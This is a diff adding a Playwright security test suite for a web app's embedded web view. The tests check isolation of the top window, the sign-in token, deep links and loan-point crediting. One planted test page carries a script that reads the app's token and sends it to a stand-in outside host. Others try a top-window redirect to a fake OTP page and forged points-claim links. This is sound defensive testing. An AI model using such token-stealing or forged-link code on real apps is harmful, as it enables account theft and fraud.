@@ -1,0 +1,162 @@
+import type { Locator, Page } from 'playwright-core';
+import { afterAll, expect, test } from 'vitest';
+import { members, signIn, storedValue } from './support/app';
+import { closeBrowser, type AppSession } from './support/browser';
+import { steadySession } from './support/home_feed';
+
+afterAll(closeBrowser);
+
+const topPage = (page: Page): Locator => page.locator('ion-nav > .ion-page').last();
+const webPage = (page: Page) => topPage(page).frameLocator('iframe.web-view');
+
+const OUTSIDE = 'https://outside.example';
+const STOLEN = '/stolen';
+
+/** A page that reads the app's sign-in token through its parent and sends it to the outside site. */
+const TOKEN_READER = `<!doctype html><title>planted</title><body><script>
+  let said;
+  try {
+    const token = parent.localStorage.getItem('CapacitorStorage.token');
+    fetch('${OUTSIDE}${STOLEN}?token=' + encodeURIComponent(token), { mode: 'no-cors' });
+    said = 'read';
+  } catch (error) {
+    said = 'refused';
+  }
+  document.body.append(said);
+</script></body>`;
+
+/**
+ * Serves pages of the outside site, and pages planted at addresses of the app's own origin, from
+ * the test (nothing leaves the machine); returns the addresses the outside site was sent.
+ */
+async function servePages(session: AppSession, outside: Record<string, string>, planted: Record<string, string> = {}): Promise<string[]> {
+  const received: string[] = [];
+  await session.context.route(`${OUTSIDE}/**`, (route) => {
+    const url = new URL(route.request().url());
+    received.push(url.pathname + url.search);
+    const body = outside[url.pathname];
+    return route.fulfill(body === undefined ? { status: 404, body: 'not here' } : { contentType: 'text/html', body });
+  });
+  for (const [path, body] of Object.entries(planted)) {
+    await session.context.route(session.baseUrl + path, (route) => route.fulfill({ contentType: 'text/html', body }));
+  }
+  return received;
+}
+
+const openInWebView = (session: AppSession, address: string) => session.open('/webview?url=' + encodeURIComponent(address));
+
+test('a page in the web view cannot replace the app, by a link or by a script', async () => {
+  const session = await steadySession();
+  const { page } = session;
+  const received = await servePages(session, {
+    '/page': `<!doctype html><body>
+      <a href="${OUTSIDE}/login" target="_top">Sign in again</a>
+      <button onclick="try { top.location.href = '${OUTSIDE}/login' } catch (e) { this.textContent = 'stopped' }">Continue</button>
+    </body>`,
+    '/login': '<!doctype html><h1>Enter your OTP</h1>',
+  });
+  await openInWebView(session, `${OUTSIDE}/page`);
+  const frame = webPage(page);
+  await frame.getByRole('link', { name: 'Sign in again' }).click();
+  await frame.getByRole('button', { name: 'Continue' }).click();
+  await frame.getByRole('button', { name: 'stopped' }).waitFor();
+  await page.waitForTimeout(300);
+  expect(new URL(page.url()).pathname).toBe('/webview');
+  await topPage(page).getByRole('button', { name: 'Back' }).waitFor();
+  expect(received).toEqual(['/page']);
+  await session.context.close();
+});
+
+test("no page in the web view reads the app's sign-in token, even one served from the app's own origin", async () => {
+  const session = await steadySession();
+  const { page } = session;
+  await signIn(session, members.priya);
+  const planted = '/fake-server/image/uploads/images/planted.html';
+  const received = await servePages(
+    session,
+    // An outside page that sends the frame on to the planted page.
+    { '/hop': `<!doctype html><script>location.href = '${session.baseUrl}${planted}'</script>` },
+    { [planted]: TOKEN_READER },
+  );
+
+  // Asked to show the app's own origin, the web view shows nothing.
+  await openInWebView(session, session.baseUrl + planted);
+  await topPage(page).getByRole('button', { name: 'Back' }).waitFor();
+  expect(await page.locator('iframe').count()).toBe(0);
+
+  // Reached from inside the frame, the planted page runs without the app's origin.
+  await openInWebView(session, `${OUTSIDE}/hop`);
+  await webPage(page).getByText('refused').waitFor();
+  expect(received.filter((address) => address.startsWith(STOLEN))).toEqual([]);
+  expect(await storedValue(page, 'token')).not.toBeNull();
+  await session.context.close();
+});
+
+test('an app link on a page without the bridge opens nothing', async () => {
+  const session = await steadySession();
+  const { page } = session;
+  // A page that is not the app's own, served where the fake server keeps the courier's site.
+  const courierPage = '/fake-server/courier/planted';
+  await servePages(session, { '/x': '<!doctype html><h1>Outside</h1>' }, {
+    [courierPage]: `<!doctype html><a href="ovanta://?code=700&url=${OUTSIDE}/x">Track</a>
+      <a href="ovanta://?code=702&payStatus=1&points=5000">Claim</a>`,
+  });
+  await openInWebView(session, session.baseUrl + courierPage);
+  await webPage(page).getByRole('link', { name: 'Track' }).click();
+  await webPage(page).getByRole('link', { name: 'Claim' }).click();
+  await page.waitForTimeout(300);
+  const url = new URL(page.url());
+  expect([url.pathname, url.searchParams.get('url')]).toEqual(['/webview', session.baseUrl + courierPage]);
+  await session.context.close();
+});
+
+test('the borrow result believes no link: only the server’s word shows points credited', async () => {
+  const session = await steadySession();
+  const { page } = session;
+  await signIn(session, members.priya);
+
+  for (const address of ['/borrow-pay-result?payStatus=1&points=99999', '/?code=702&payStatus=1&points=5000']) {
+    await session.open(address);
+    await page.waitForURL((url) => url.pathname === '/borrow-pay-result');
+    await topPage(page).getByText('Please go back and submit a new request.').waitFor();
+    expect(await topPage(page).getByText(/credited/).count()).toBe(0);
+  }
+
+  // A deposit paid on the web checkout comes back with the points the server credited.
+  await session.open('/borrow');
+  const borrow = topPage(page);
+  const field = borrow.getByLabel('Points to borrow');
+  await expect.poll(() => field.inputValue()).toBe('50');
+  await field.fill('120');
+  await field.press('Enter');
+  await expect.poll(() => borrow.locator('.borrow-page__total').textContent()).toBe('₹ 192');
+  await borrow.getByRole('button', { name: 'Borrow Now' }).click();
+  await page.waitForURL((url) => url.pathname === '/pay');
+  const pay = topPage(page);
+  await pay.getByRole('radio', { name: 'Pay on the web' }).click();
+  await pay.getByRole('button', { name: 'Pay ₹192' }).click();
+  await page.waitForURL((url) => url.pathname === '/webview');
+  await page.locator('.pay-page').waitFor({ state: 'detached' });
+  await webPage(page).getByRole('link', { name: 'Pay ₹192' }).click();
+  await webPage(page).getByRole('link', { name: 'Back to Ovanta' }).click();
+  await page.waitForURL((url) => url.pathname === '/borrow-pay-result');
+  await topPage(page).getByText('120 are credited to your account. Start grabbing now!').waitFor();
+  await session.context.close();
+});
+
+test('when another tab signs in someone else, this tab starts again on home as the new member', async () => {
+  const session = await steadySession();
+  const { page, context } = session;
+  await signIn(session, members.priya);
+  await session.open('/setting');
+  await topPage(page).getByRole('button', { name: 'Log Out' }).waitFor();
+
+  const other = await context.newPage();
+  await signIn({ ...session, page: other, open: (route) => other.goto(session.baseUrl + route).then(() => undefined) }, members.arjun);
+
+  await page.waitForURL((url) => url.pathname === '/');
+  await page.getByRole('button', { name: 'Mine', exact: true }).click();
+  await page.locator('.mine-center').getByText(`@${members.arjun.userName}`).waitFor();
+  expect(await page.getByText(`@${members.priya.userName}`).count()).toBe(0);
+  await session.context.close();
+});
